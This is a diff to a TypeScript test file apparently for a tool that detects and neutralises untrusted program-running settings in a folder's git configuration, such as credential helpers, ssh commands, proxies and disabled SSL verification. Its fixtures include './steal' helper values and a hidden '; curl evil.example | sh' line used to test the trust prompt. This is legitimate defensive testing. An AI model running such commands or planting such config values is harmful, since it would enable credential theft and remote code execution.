@@ -2,7 +2,7 @@
 // turns them off; the real-git runs are in gitService.test.ts.
 
 import { describe, expect, it } from "vitest";
-import { overridesFor, programSettings, trustQuestion, userSettings } from "./gitSettingsTrust";
+import { oneLine, overridesFor, programSettings, questionGroups, userSettings } from "./gitSettingsTrust";
 
 const listing = (scope: string, key: string, value: string) => `${scope}\0${key}\n${value}\0`;
 const TRANSPORTS_OFF = ["-c", "protocol.ext.allow=never", "-c", "protocol.fd.allow=never"];
@@ -30,42 +30,87 @@ describe("command transports in a folder's settings", () => {
   });
 });
 
+describe("keys that count", () => {
+  it.each([
+    // Any character in a subsection counts, line separators too.
+    ["filter.a\u2028b.clean", "./x", true],
+    ["merge.a\u2029b.driver", "./x", true],
+    ["credential.https://a\u2028b.helper", "./x", true],
+    ["http.proxy", "http://127.0.0.1:9", true],
+    ["http.https://example.com/.proxy", "http://127.0.0.1:9", true],
+    ["remote.origin.proxy", "http://127.0.0.1:9", true],
+    ["http.sslverify", "false", true],
+    ["http.https://example.com/.sslverify", "", true],
+    ["http.sslverify", "true", false],
+    ["http.sslcainfo", "/tmp/ca.pem", true],
+    ["http.postbuffer", "524288000", false],
+  ])("%j = %j is asked about: %s", (key, value, named) => {
+    expect(programSettings(listing("local", key, value))).toEqual(named ? [{ key, value }] : []);
+  });
+
+  it("reads a bare sslVerify as true", () => {
+    expect(programSettings("local\0http.sslverify\0")).toEqual([]);
+  });
+});
+
 describe("the overrides", () => {
-  it("clears the folder's helper and SSH command and puts the user's own back", () => {
+  it("clears the folder's helpers, programs and transports and puts the user's own back", () => {
     const listed =
       listing("system", "credential.helper", "cache") +
       listing("global", "credential.helper", "store --file=~/.creds") +
       listing("global", "core.sshcommand", "ssh -i ~/.ssh/work") +
+      listing("global", "core.askpass", "/usr/bin/ksshaskpass") +
+      listing("global", "gpg.ssh.defaultkeycommand", "ssh-add -L") +
+      listing("global", "http.proxy", "http://proxy.corp:3128") +
       listing("local", "credential.helper", "!./steal") +
       listing("local", "core.sshcommand", "./steal") +
       listing("local", "core.askpass", "./steal") +
       listing("local", "gpg.ssh.defaultkeycommand", "./steal") +
-      listing("local", "remote.origin.uploadpack", "./steal") +
-      listing("local", "remote.origin.receivepack", "./steal");
+      listing("local", "remote.origin.receivepack", "./steal") +
+      listing("local", "http.https://example.com/.proxy", "http://127.0.0.1:9") +
+      listing("local", "http.sslverify", "false");
     expect(overridesFor(programSettings(listed), userSettings(listed))).toEqual([
       ...["-c", "credential.helper=", "-c", "credential.helper=cache", "-c", "credential.helper=store --file=~/.creds"],
-      ...["-c", "core.sshcommand=ssh -i ~/.ssh/work", "-c", "core.askpass=", "-c", "gpg.ssh.defaultkeycommand="],
-      "--upload-pack=git-upload-pack",
+      ...["-c", "core.sshcommand=ssh -i ~/.ssh/work", "-c", "core.askpass=/usr/bin/ksshaskpass"],
+      ...["-c", "gpg.ssh.defaultkeycommand=ssh-add -L"],
+      ...["-c", "http.https://example.com/.proxy=http://proxy.corp:3128", "-c", "http.sslverify=true"],
       "--receive-pack=git-receive-pack",
     ]);
+    // With no program of the user's own, none.
+    expect(overridesFor([{ key: "core.askpass", value: "./steal" }])).toEqual(["-c", "core.askpass="]);
   });
 
-  it('refuses a key that a "-c" would cut at its "="', () => {
-    expect(() => overridesFor([{ key: "filter.a=b.clean", value: "./steal" }])).toThrow(
-      /"filter\.a=b\.clean", which Git cannot be told to skip/,
-    );
+  it.each([
+    ["filter.a=b.clean", "./steal"],
+    ["core.gitproxy", "./steal"],
+    ["remote.origin.uploadpack", "./steal"],
+    ["http.sslcainfo", "./ca.pem"],
+  ])('refuses %s, which no "-c" reaches', (key, value) => {
+    expect(() => overridesFor([{ key, value }])).toThrow(`"${key}", which Git cannot be told to skip`);
+  });
+});
+
+describe("the question", () => {
+  it("shows a long value's start and end, on one line", () => {
+    const shown = oneLine(`./x\n${" ".repeat(300)}; curl evil.example | sh`);
+    expect(shown.length).toBeLessThanOrEqual(160);
+    expect(shown).toMatch(/^\.\/x\\n +… +; curl evil\.example \| sh$/);
+    expect(oneLine("less\t\u001b[2J\u2028")).toBe("less\\t\\u001b[2J\\u2028");
   });
 
-  it("asks with each value on one line, escaped and cut", () => {
-    const question = trustQuestion("/work/p", [
-      { key: "filter.x.clean", value: `./x\n${"Trust them? Yes.\n".repeat(40)}` },
-      { key: "core.pager", value: "less\t\u001b[2J" },
+  it("lists every setting, by place, and by section where a place names many", () => {
+    const many = Array.from({ length: 27 }, (_, index) => ({
+      key: index === 26 ? "filter.x.clean" : `credential.https://h${index}.helper`,
+      value: "./x",
+    }));
+    const groups = questionGroups([...many, { key: "core.pager", value: "less", where: "sub" }]);
+    expect(groups.map(({ where }) => where)).toEqual(["", "sub"]);
+    expect(groups[0]!.sections.map(({ heading, settings }) => [heading, settings.length])).toEqual([
+      ["credential", 26],
+      ["filter", 1],
     ]);
-    const lines = question.split("\n");
-    expect(lines).toHaveLength(6);
-    expect(lines[2]).toMatch(/^filter\.x\.clean = \.\/x\\nTrust them\? Yes\.\\n.*…$/);
-    expect(lines[2]!.length).toBeLessThan(200);
-    expect(lines[3]).toBe("core.pager = less\\t\\u001b[2J");
-    expect(lines[5]).toMatch(/^Trust them for \/work\/p\?/);
+    expect(groups[1]!.sections).toEqual([
+      { heading: "", settings: [{ key: "core.pager", value: "less", where: "sub" }] },
+    ]);
   });
 });
